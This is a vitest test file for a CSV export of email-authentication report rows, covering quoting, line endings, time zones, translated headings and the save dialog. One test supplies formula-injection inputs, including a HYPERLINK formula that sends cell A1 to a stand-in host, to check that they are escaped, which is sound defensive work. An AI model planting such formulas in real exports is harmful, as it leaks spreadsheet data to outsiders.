import { existsSync, readFileSync } from "node:fs";
import { join } from "node:path";
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from "vitest";

import { startHeadlessHost, type HeadlessHost } from "../../test/headless-host";
import { recordRequests, type Recording } from "../../test/recording-transport";
import { describeInTimeZones } from "../../test/time-zones";
import { FileUtil } from "../foundation/file-util";
import { HostDialog } from "../host";
import { Util } from "../foundation/util";
import { exportCsv, makeCsvText } from "./csv-export";
import type { ReportTableRow } from "./table-rows";

const HEADING =
  "Date (representative),Date (begin),Date (end),File name,Reported by,IP address of the sender,# of mails," +
  "Disposition,Reason for disposition,DKIM Evaluated,DKIM auth result,SPF Evaluated,SPF auth result";
const BOM = Buffer.from([0xef, 0xbb, 0xbf]);
const english = (text: string) => text;

// Made in the zone under test: every date of the file is local time.
function fixture(): ReportTableRow[] {
  return [
    {
      representingTime: new Date(2024, 4, 15).getTime(),
      beginTime: new Date(2024, 4, 15, 0, 0, 0),
      endTime: new Date(2024, 4, 15, 23, 59, 59),
      filePath: "/done/a,b.xml",
      orgName: 'receiver "one"',
      nMail: "3",
      ipAddr: "192.0.2.7",
      disposition: "quarantine",
      reason: 'forwarded, "list"\nsecond line',
      DKIMevaluated: "fail",
      SPFevaluated: "pass",
      DKIMAuth: undefined,
      SPFAuth: "pass",
    },
    {
      representingTime: new Date(2024, 4, 16).getTime(),
      beginTime: new Date(2024, 4, 16, 8, 5, 3),
      endTime: new Date(0),
      filePath: "/done/",
      orgName: null,
      nMail: null,
      ipAddr: null,
      disposition: null,
      reason: null,
      DKIMevaluated: null,
      SPFevaluated: null,
    },
  ];
}

const expectedLines = (epochStart: string) => [
  HEADING,
  '2024-05-15,2024-05-15 00:00:00,2024-05-15 23:59:59,"/done/a,b.xml","receiver ""one""","192.0.2.7","3","quarantine",' +
    '"forwarded, ""list""\nsecond line","fail","","pass","pass"',
  `2024-05-16,2024-05-16 08:05:03,${epochStart},"/done/","","","","","","","","",""`,
];

const EPOCH_START: Record<string, string> = { UTC: "1970-01-01 00:00:00", "America/New_York": "1969-12-31 19:00:00" };
const bytesOf = (text: string) => Buffer.from(text, "utf8");

describeInTimeZones(
  "the CSV text",
  (zone) => {
    afterEach(() => {
      vi.restoreAllMocks();
    });

    it("is the byte-order mark, the headings and one line of thirteen cells per row, without a final line end", () => {
      const expected = Buffer.concat([BOM, bytesOf(expectedLines(EPOCH_START[zone]).join("\n"))]);
      expect(bytesOf(makeCsvText(fixture(), english))).toEqual(expected);
    });

    it("ends its lines as the platform does, and keeps line breaks inside a cell", () => {
      vi.spyOn(navigator, "platform", "get").mockReturnValue("Win32");
      expect(makeCsvText(fixture(), english)).toBe("\uFEFF" + expectedLines(EPOCH_START[zone]).join("\r\n"));
    });

    it("puts a single quote before report texts that a spreadsheet would take for a formula, and keeps whole numbers of mails", () => {
      const formula = '=HYPERLINK("http://x.example/?"&A1,"Click")';
      const row = (cells: Partial<ReportTableRow>): ReportTableRow => ({ ...fixture()[1], ...cells });
      const hostile = row({
        filePath: "=cmd.xml",
        orgName: formula,
        ipAddr: "@SUM(1+1)",
        nMail: "-1+1",
        disposition: "+quarantine",
        reason: "\t=1+1",
        DKIMevaluated: "\r-2",
        DKIMAuth: "-pass",
        SPFevaluated: "fail=",
        SPFAuth: " =1",
      });
      const lines = makeCsvText([hostile, row({ nMail: "-3" }), row({ nMail: "+7" })], english).split("\n").slice(1);
      const withDates = (line: string, cells: string[]) => [...line.split(",").slice(0, 3), ...cells].join(",");
      const quoted = ["'=cmd.xml", `'${formula}`, "'@SUM(1+1)", "'-1+1", "'+quarantine", "'\t=1+1", "'\r-2", "'-pass", "fail=", " =1"];
      expect(lines[0]).toBe(withDates(lines[0], quoted.map(Util.makeTextForCsvCell)));
      expect(lines.slice(1).map((line) => line.split(",")[6])).toEqual(['"-3"', '"+7"']);
    });

    it("holds only the mark and the translated headings when no line is listed", () => {
      const german = (text: string) => (text === "Date (begin)" ? "Datum (Beginn)" : text);
      expect(makeCsvText([], german)).toBe("\uFEFF" + HEADING.replace("Date (begin)", "Datum (Beginn)"));
    });
  },
  Object.keys(EPOCH_START),
);

describe("the CSV headings of a language file", () => {
  // The first heading as the file writes it: all before the second, which stays English.
  const headingOf = (translated: string) => {
    const translate = (text: string) => (text === "Date (representative)" ? translated : text);
    return makeCsvText([], translate).slice(1).split(",Date (begin),")[0];
  };

  it.each([
    ["an ordinary heading as it stands", "Datum (Beginn)", "Datum (Beginn)"],
    ["a comma inside quotes", "Datum, Beginn", '"Datum, Beginn"'],
    ["a line break inside quotes", "Datum\r\nBeginn", '"Datum\r\nBeginn"'],
    ["a double quote doubled inside quotes", 'Datum "Beginn"', '"Datum ""Beginn"""'],
    ["a formula start after a single quote", "=Beginn", "'=Beginn"],
    ["a formula with a comma quoted after its single quote", "=SUM(1,2)", "\"'=SUM(1,2)\""],
    ["a formula start in the middle as it stands", "Beginn=1", "Beginn=1"],
  ])("writes %s", (_, translated, written) => {
    expect(headingOf(translated)).toBe(written);
  });
});

describe("saving the CSV file", () => {
  let host: HeadlessHost;
  let requests: Recording;
  beforeAll(() => {
    host = startHeadlessHost();
    requests = recordRequests(host.transport);
  });
  afterEach(() => requests.clear());
  afterAll(() => host.dispose());

  const chooseSavePath = (typed: string | null) => host.control({ script: { pickSavePath: typed } });

  it("asks with the CSV filter and writes the listed rows in one request to the path chosen", async () => {
    chooseSavePath(join(host.home, "export"));
    const rows = fixture();
    await exportCsv(() => rows, english);
    expect(readFileSync(join(host.home, "export.csv"))).toEqual(bytesOf(makeCsvText(rows, english)));
    expect(requests.sent).toEqual([
      {
        name: "dialog|save",
        args: { options: { canCreateDirectories: true, filters: [{ name: "CSV files", extensions: ["csv"] }] } },
      },
      expect.objectContaining({ name: "fs|write_text_file" }),
    ]);
  });

  it("writes nothing when the dialog is cancelled", async () => {
    chooseSavePath(null);
    await exportCsv(fixture, english);
    expect(requests.names()).toEqual(["dialog|save"]);
  });

  it("shows the host's refusal in an error dialog, and logs nothing", async () => {
    const path = join(host.home, "missing", "export.csv");
    chooseSavePath(path);
    await HostDialog.pickSavePath([]);
    const refusal = await FileUtil.trySaveTextFile(path, "").then(() => "written", String);
    requests.clear();
    chooseSavePath(path);
    await exportCsv(fixture, english);
    expect(existsSync(path)).toBe(false);
    expect(requests.names()).toEqual(["dialog|save", "fs|write_text_file", "dialog|message"]);
    expect(requests.sent[2].args).toEqual({ message: `Error on save (${refusal})`, title: "Error", kind: "error" });
    expect(refusal).toMatch(/^failed to open file at path: /);
  });
});
